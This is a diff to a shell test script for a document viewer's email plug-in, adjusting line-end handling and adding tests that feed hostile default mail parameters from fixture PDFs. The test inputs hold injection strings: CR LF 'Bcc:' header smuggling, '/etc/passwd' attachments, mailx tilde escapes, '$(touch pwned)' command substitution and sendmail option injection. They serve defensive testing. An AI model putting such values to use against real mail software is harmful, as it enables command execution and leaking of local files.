@@ -160,21 +160,27 @@ expected_fields() {
         [ -n "$attach" ] && field attachment "$attach"
         field subject "$subject"; field body "$body" ;;
     system-mail)
+        # What went through the Compose Email dialog, whose fields keep one
+        # line end of a CR LF (another plug-in's silent send has none).
+        m_to=$to m_subject=$subject m_body=$body
+        if [ -z "${silent:-}" ]; then
+            m_to=$(printf '%s' "$to" | perl -0777 -pe 's/\r\n/\n/g')
+            m_subject=$(printf '%s' "$subject" | perl -0777 -pe 's/\r\n/\n/g')
+            m_body=$(printf '%s' "$body" | perl -0777 -pe 's/\r\n/\n/g')
+        fi
+        r_to=$(recipients "$m_to")
         # mailx hands the message to sendmail -t: the headers alone say
         # where it goes.
         field sendmail-argument -i; field sendmail-argument -t
         [ -n "$r_to" ] && field header "To: $r_to"
-        # A subject that went through the Compose Email dialog, whose
-        # fields keep one line end of a CR LF.
-        field header "Subject: $(printf '%s' "$subject" | PW_DIALOG="$given_to" perl -0777 -pe \
-            's/\r\n/\n/g unless $ENV{PW_DIALOG}; s/[\x00-\x1f\x7f]/ /g')"
+        field header "Subject: $(printf '%s' "$m_subject" | perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g')"
         [ -n "$r_cc" ] && field header "Cc: $r_cc"
         field header "Bcc: $r_bcc"
         field header "MIME-Version: 1.0"
         field header 'Content-Type: text/plain; charset="UTF-8"'
         field header "Content-Transfer-Encoding: 8bit"
         # The body, and a line end after it, comes before the attachment.
-        field body "$body$nl"
+        field body "$m_body$nl"
         [ -n "$attach" ] && field begin "$(printf '%s' "${attach##*/}" | perl -0777 -pe 's/[\x00-\x1f\x7f]/_/g')" ;;
     esac
     return 0
@@ -271,8 +277,8 @@ check_mutt() {
         headers="$headers Subject Message-ID MIME-Version Content-Type Content-Disposition"
         field headers "$headers"
         # A control character has no place in a header line.
-        # and Mutt trims the blanks around it.
-        field subject "$(printf '%s' "$subject" | perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g; s/^ +| +$//g')"
+        # and Mutt trims the blanks before it.
+        field subject "$(printf '%s' "$subject" | perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g; s/^ +//')"
         [ -n "$attach" ] && field attachment "${attach##*/}"
     } > "$work/want"
     cmp -s "$work/want" "$work/got" ||
@@ -355,7 +361,7 @@ button \"FolvPostwick:Postwick\"$(answer_compose ann@example.org)"
 # record KEY=VALUE...: another plug-in sends a record of these keys
 # through the mail table, silently.
 record() {
-    given_to= to= cc= bcc= body= subject= attach= copy_of=
+    given_to= to= cc= bcc= body= subject= attach= copy_of= silent=yes
     calls="send:silent=1"
     for pair in "$@"; do
         key=${pair%%=*} value=${pair#*=}
@@ -371,6 +377,7 @@ record() {
     done
     session "" "" PW_CLIENT_CALLS="$calls"
     check_input "record $(printf '%s' "$calls" | "$fields" escape)"
+    silent=
     [ -n "$attach" ] && rm -f "$attach"
     return 0
 }
@@ -413,6 +420,20 @@ end ok"
     check_input "typed $(printf '%s|%s|%s' "$1" "$2" "$3" | "$fields" escape)"
 }
 
+# defaults PDF TO CC BCC SUBJECT MESSAGE: a document whose script sets
+# emailDefaultParams to these values (tests/fixtures/make-hostile-pdfs),
+# sent as it is; system mail's dialog shows them and is confirmed.
+defaults() {
+    given_to=$2 to=$2 cc=$3 bcc=$4 subject=$5 body=$6 attach="$fixtures/$1" copy_of=
+    confirm=
+    [ "$case_" = system-mail ] && confirm='
+dialog unixComposeEmail
+    press ok
+end ok'
+    session "$fixtures/$1" "button \"FolvPostwick:Postwick\"$confirm"
+    check_input "script defaults of $1"
+}
+
 # each FUNCTION LIST: FUNCTION for every line of LIST.
 each() {
     printf '%s\n' "$2" > "$work/list"
@@ -427,6 +448,12 @@ titled_copy "$crlf_title"
 web_copy "https://example.org/docs/x%0D%0ABcc:%20evil@example.org%2C%26attach=y.pdf?bcc=evil@example.org"
 web_copy "https://example.org/docs/%2E%2E"
 web_link "https://example.org/a,attachment=file:///etc/passwd&attach=/etc/passwd/r%0D%0AX:%22.pdf?bcc=evil@example.org,to=evil@example.org"
+defaults hostile-defaults-object.pdf "ann@example.org${cr}${nl}Bcc: evil@example.org" \
+    "ann@example.org,bcc=evil@example.org?attach=/etc/passwd" "--" \
+    "--attach=/etc/passwd,attachment=file:///etc/passwd&attach=/etc/passwd" \
+    "~! touch pwned${nl}~b evil@example.org${nl}\$(touch pwned)\`touch pwned\`|touch pwned"
+defaults hostile-defaults-function.pdf "mailto:evil@example.org?attach=/etc/passwd" "-oQ/tmp/x" \
+    "|touch pwned" "it's \"q\"${ctl}" "${cr}${nl}Bcc: evil@example.org${nl}../../etc/passwd"
 if [ "$case_" = system-mail ]; then
     # A person cannot type a line end into the one-line fields.
     typed "ann@example.org${tab}Bcc: evil@example.org" "x${tab}Bcc: evil@example.org" \
